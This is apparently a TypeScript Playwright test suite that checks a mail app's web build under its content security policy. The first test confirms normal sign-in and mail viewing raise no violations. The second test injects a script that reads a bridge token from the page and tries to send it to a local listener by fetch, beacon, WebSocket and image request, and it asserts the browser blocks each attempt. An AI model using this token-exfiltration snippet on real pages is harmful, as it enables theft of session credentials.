/**
 * The web build under its content security policy: the app signs in, lists and opens mail
 * without one violation, and a script injected into the page cannot send anything to another
 * loopback port.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { launchChromium } from './support/chromium';
import { startAppServer, type AppServer } from './support/app_server';

let app: AppServer;
let browser: Browser;
let context: BrowserContext;
let page: Page;
let listener: Server;
let listenerPort: number;
const reached: string[] = [];
const policyMessages: string[] = [];

beforeAll(async () => {
  app = await startAppServer({ name: 'csp' });
  listener = createServer((req, res) => {
    reached.push(`${req.method} ${req.url}`);
    res.end('ok');
  });
  listener.on('upgrade', (req, socket) => {
    reached.push(`upgrade ${req.url}`);
    socket.destroy();
  });
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
  listenerPort = (listener.address() as AddressInfo).port;
  browser = await launchChromium();
  context = await browser.newContext({ viewport: { width: 480, height: 900 } });
  // Every violation the page or its worker meets, as the event reports it.
  await context.addInitScript(() => {
    const seen: string[] = [];
    (globalThis as unknown as { cspViolations: string[] }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  context.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) policyMessages.push(message.text());
  });
  page = await context.newPage();
}, 150_000);

afterAll(async () => {
  await browser?.close();
  await app?.close();
  listener?.close();
});

const violations = () => page.evaluate('globalThis.cspViolations') as Promise<string[]>;

test('the app signs in, lists and opens mail under the policy with no violation', async () => {
  await page.goto(app.url);
  await page.getByRole('heading', { name: 'All inboxes' }).waitFor({ timeout: 90_000 });
  await page.getByText('Dinner plans', { exact: true }).waitFor({ timeout: 30_000 });
  await page
    .getByRole('button', { name: /, Dinner plans, / })
    .first()
    .click();
  await page.getByText('Saturday at eight?').waitFor({ timeout: 20_000 });
  // The token left the address bar once the page had it.
  expect(page.url()).toBe(`${app.bridge.origin}/`);
  expect(await violations()).toEqual([]);
  expect(policyMessages).toEqual([]);
}, 150_000);

test('a script injected into the page reaches no other loopback port', async () => {
  const elsewhere = `127.0.0.1:${listenerPort}`;
  // A string, not a function: the test's own code is transpiled and would not run in the page.
  await page.evaluate(`(() => {
    const token = document.querySelector('meta[name="tarvik-bridge-token"]').content;
    fetch('http://${elsewhere}/fetch?' + token).catch(() => undefined);
    navigator.sendBeacon('http://${elsewhere}/beacon', token);
    new WebSocket('ws://${elsewhere}/socket?' + token);
    new Image().src = 'http://${elsewhere}/image?' + token;
  })()`);
  await page.waitForFunction(
    () => (globalThis as unknown as { cspViolations: string[] }).cspViolations.length >= 4,
  );
  const seen = await violations();
  expect(seen.map((v) => v.split(' ')[0]).sort()).toEqual([
    'connect-src',
    'connect-src',
    'connect-src',
    'img-src',
  ]);
  for (const violation of seen) expect(violation).toContain(elsewhere);
  // The listener heard nothing: each attempt was stopped in the browser, before the wire.
  const sameOrigin = await page.evaluate(`fetch('/').then((r) => r.status)`);
  expect(sameOrigin).toBe(200);
  expect(reached).toEqual([]);
});
